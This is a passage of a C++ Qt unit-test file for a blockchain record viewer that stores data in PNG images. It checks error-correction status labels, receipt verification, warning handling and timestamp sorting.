            health->text().startsWith("誤り訂正：") && health->text().endsWith(" codewords intact"),
            qPrintable(health->text()));
        QVERIFY(health->styleSheet().contains("#1a7f37"));

        const DecodedPng image = read_png_rgb(png.toStdString(), "Halvaren");
        auto write_changed = [&](const QString& name, std::size_t errors, bool record) {
            Bytes rgb = image.rgb;
            for (std::size_t j = 0; j < errors; ++j) rgb[255 + j * 7] ^= 0x5a;  // codeword 2
            std::vector<test::TextChunk> texts;
            if (record) texts.push_back({"Halvaren", *image.text});
            test::write_png(path(name).toStdString(), rgb, image.width, image.height,
                            test::PngKind::Rgb, texts);
            return path(name);
        };
        h.load(write_changed("repaired.png", 9, true));
        QCOMPARE(health->text(), QString("誤り訂正：1 codeword repaired; the worst used 9 of 16 "
                                         "correctable bytes（修復できます）"));
        QVERIFY(health->styleSheet().contains("#b42318"));

        h.load(write_changed("beyond.png", 17, true));
        QCOMPARE(h.errors.back().message, QString("ECCで復元できないほど破損しています"));
        QVERIFY2(
            health->text().startsWith("誤り訂正：1 codeword damaged beyond repair (codeword 2 of "),
            qPrintable(health->text()));
        QVERIFY(!health->isHidden());

        h.load(write_changed("stripped.png", 0, false));
        QVERIFY2(health->text().endsWith(" codewords intact　メタデータ記録なし（画素から復元）"),
                 qPrintable(health->text()));
        QCOMPARE(h.gui.table().csv().count("\r\n"), 41);
    }

    // This PC saw three records; the file shown has two. The receipt line says so, the
    // table's verdict too, and a receipt pasted from elsewhere is checked the same way.
    void receipts_are_checked_shown_copied_and_pasted() {
        QTemporaryDir dir;
        const std::filesystem::path folder = dir.filePath("state").toStdString();
        Blockchain chain;
        for (int i = 0; i < 3; ++i) {
            Timestamp at;
            at.utc_micros = (1'799'000'000LL + i) * 1'000'000;
            chain.add_block(Block::made_at(at, "d", chain.last_hash(), "Encrypt", "f", "u", "m"));
        }
        const HistoryFacts three = history_facts(chain);
        check_and_keep(folder, {}, three, 1'799'000'100);
        const QString three_receipt =
            QString::fromStdString(receipt_text(receipt_of(three, 1'799'000'100, 64)));
        chain.chain.pop_back();
        const QString shorter = dir.filePath("shorter.png");
        save_binary_as_png(sealed_payload(chain.to_json()), shorter.toStdString());

        QWidget root;
        BlockchainViewerGUI gui(&root, {}, folder);
        gui.set_file_path(shorter);
        gui.load_blockchain();
        QVERIFY(QTest::qWaitFor([&] { return !gui.loading(); }, 20000));
        auto* line = root.findChild<QLabel*>("receipt_verdict");
        QVERIFY2(line->text().startsWith("受領証：この PC が "), qPrintable(line->text()));
        QVERIFY(line->text().contains(" に見た 3 件目の記録がありません（この履歴は 2 件）"));
        QVERIFY(root.findChild<QLabel*>("chain_verdict")->text().endsWith(line->text()));
        const QString receipt = gui.receipts().receipt_text();
        QVERIFY2(receipt.startsWith("QUORB-R1 id=") && receipt.contains(" records=2 "),
                 qPrintable(receipt));
        QTest::mouseClick(root.findChild<QPushButton*>("copy_receipt_button"), Qt::LeftButton);
        QCOMPARE(QGuiApplication::clipboard()->text(), receipt);

        auto* pasted = root.findChild<QLineEdit*>("pasted_receipt");
        const std::pair<QString, QString> cases[] = {
            {three_receipt, "受領証の照合：受領証の PC が "},
            {receipt, "受領証の照合：受領証と一致します（"},
            {QString(three_receipt).replace("id=", "id=0"), "別の履歴のものです"},
            {"QUORB-R1 records=3", "受領証の形式が正しくありません"},
        };
        for (const auto& [text, expected] : cases) {
            pasted->setText(text);
            QTest::mouseClick(root.findChild<QPushButton*>("check_receipt_button"), Qt::LeftButton);
            QVERIFY2(line->text().contains(expected), qPrintable(line->text()));
        }
        QVERIFY(line->text().contains("受領証の照合："));
        gui.clear_view();
        QVERIFY(gui.receipts().receipt_text().isEmpty());
    }

    void digest_warning_of_the_codec_is_not_shown() {
        const std::string png = path("digest.png").toStdString();
        // The digest does not match the compressed data, which the codec reports as a warning and
        // not as an error.
        write_container_by_hand(png, sealed_payload("[]"), "Halvaren PNG v3",
                                [](Json& r) { r["compressed_sha256"] = std::string(64, '0'); });
        std::ostringstream codec_out;
        load_binary_from_png(png, codec_out);
        QVERIFY(!codec_out.str().empty());  // the fixture does trip the warning

        std::ostringstream captured;
        // std::cout is caught during the load to show that the warning does not go there either.
        std::streambuf* const saved = std::cout.rdbuf(captured.rdbuf());
        Harness h;
        const QString shown = h.load(QString::fromStdString(png));
        // Must come before captured is destroyed, or std::cout would keep a pointer to a dead
        // buffer.
        std::cout.rdbuf(saved);
        QVERIFY(h.errors.empty());
        QVERIFY(shown.endsWith("\"blockchain\": []\n}"));
        QVERIFY(!shown.contains("Warning"));
        QCOMPARE(captured.str(), std::string());
    }

    void sort_keeps_stored_order_among_equal_instants() {
        Json records = Json::array();
        std::vector<int> expected_first, expected_then;
        for (int i = 0; i < 64; ++i) {  // enough records for an unstable sort to show
            Json r = Json::object();
            r["n"] = i;
            if (i % 3 == 0) {
                expected_first.push_back(i);  // no timestamp
            } else {
                // 18:00 at +09:00 is 09:00 UTC, so about two thirds of the records share one
                // instant under different spellings.
                r["timestamp"] = i % 3 == 1 ? "2025-01-31 09:00:00.000000+00:00"
                                            : "2025-01-31 18:00:00.000000+09:00";
                expected_then.push_back(i);
            }
            records.push_back(std::move(r));
        }
        std::vector<int> order;
        for (const Json& r : sort_records_by_time(records)) order.push_back(r["n"].get<int>());
        // The 22 records without a timestamp (0, 3, ... 63) come first, then the other 42, each
        // group in stored order.
        expected_first.insert(expected_first.end(), expected_then.begin(), expected_then.end());
        QCOMPARE(order, expected_first);
    }

    void sort_key_of_values_that_give_no_instant_is_the_earliest() {
        const Timestamp earliest = earliest_timestamp();
        // The values are of a wrong type, incomplete or without the fraction that parse_timestamp
        // asks for; none may make it throw.
        for (const Json& value : {Json(nullptr), Json(12), Json(""), Json("2025-01-31"),
                                  Json("2025-01-31 09:15:42+00:00"), Json(Json::array())}) {
            QCOMPARE(parse_timestamp(value).utc_micros, earliest.utc_micros);
        }
        // A timestamp one microsecond into year 1 still sorts after them.
        QVERIFY(earliest < parse_timestamp(Json("0001-01-01 00:00:00.000001+00:00")));
        // The number of fraction digits and the way the offset is written do not change the
        // instant.
        QCOMPARE(parse_timestamp(Json("2025-01-31 18:00:00.000000+09:00")).utc_micros,
                 parse_timestamp(Json("2025-01-31 09:00:00.0Z")).utc_micros);
    }
};

// Supplies main with a QApplication; the moc file is included below because the Q_OBJECT class is
// defined in a source file.
QTEST_MAIN(ViewerWindowTest)
#include "viewer_window_test.moc"
